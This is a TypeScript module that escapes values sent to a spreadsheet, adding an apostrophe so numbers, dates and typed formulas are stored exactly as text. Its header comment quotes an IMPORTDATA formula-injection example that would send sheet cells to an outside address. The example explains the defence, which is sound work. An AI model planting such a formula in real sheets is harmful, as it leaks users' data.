// The sheet reads what it is given as if typed (USER_ENTERED): `0541112222` would become the
// number 541112222, and `= לא לגעת` a formula. A text it would change and lose characters of goes
// with a leading apostrophe, which the sheet drops and which makes it keep the rest exactly as text.
// The app writes texts, never formulas: a typed formula would run at the service with the
// register's cells at hand (`=IMPORTDATA("https://…?"&D2)` sends them out), so it is kept as text.
// Formulas already in the sheet are never rewritten (an unchanged cell is sent as null).

import { MAX_CELL_CHARACTERS } from './limits.ts';

/** Texts plainly meant as a number, a date or time or a boolean: the sheet may parse these. */
const MEANT = [
  /^(true|false)$/i,
  // A number without leading zeros, as a person writes one; grouping, a currency sign or a percent allowed.
  /^-?\$?(0|[1-9]\d{0,2}(,\d{3})+|[1-9]\d*)(\.\d+)?%?$/,
  /^-?\$?0?\.\d+%?$/,
  // Dates: day, month and year with / . or -, or the year first; each may carry a time.
  /^\d{1,2}[/.-]\d{1,2}[/.-](\d{2}|\d{4})( \d{1,2}:\d{2}(:\d{2})?)?$/,
  /^\d{4}[/-]\d{1,2}[/-]\d{1,2}( \d{1,2}:\d{2}(:\d{2})?)?$/,
  /^\d{1,2}:\d{2}(:\d{2})?$/,
];

/** More digits than a double holds exactly: the sheet would round them. */
const MAX_SIGNIFICANT_DIGITS = 15;

function significantDigits(text: string): number {
  return text.replace(/\D/g, '').replace(/^0+/, '').length;
}

/**
 * Whether the sheet may read the text as something other than itself (a number, a date, a formula,
 * …). After spaces too: whether the service trims them before a `=` is not known, and the
 * apostrophe keeps the text exactly either way.
 */
function mayBeParsed(text: string): boolean {
  const t = text.trim();
  return /^[-+=.$\d'(]/.test(t) || /^(true|false)$/i.test(t);
}

function plainlyMeant(text: string): boolean {
  return MEANT.some((pattern) => pattern.test(text)) && significantDigits(text) <= MAX_SIGNIFICANT_DIGITS;
}

/**
 * The text to send so that the sheet stores exactly `text`, unless it is plainly a number, date,
 * time or boolean; a formula typed is a text like any other.
 */
export function asTyped(text: string): string {
  if (text === '' || plainlyMeant(text) || !mayBeParsed(text)) return text;
  return `'${text}`;
}

/**
 * What a later read gives for a value written, where that is certain: a number stays that number,
 * read as its String(); a text sent by `asTyped` that the sheet keeps as text is that text. A text
 * it parses (a formula, whose result only the sheet knows, a number, a date) is `undefined`.
 */
export function storedForm(sent: string | number): string | undefined {
  if (typeof sent === 'number') return String(sent);
  if (sent.startsWith("'")) return sent.slice(1);
  return sent === '' || !mayBeParsed(sent) ? sent : undefined;
}

/**
 * Whether the service takes `text` in one cell. What is sent is measured, the apostrophe included:
 * whether the service counts it is not known.
 */
export function fitsInCell(text: string): boolean {
  return asTyped(text).length <= MAX_CELL_CHARACTERS;
}
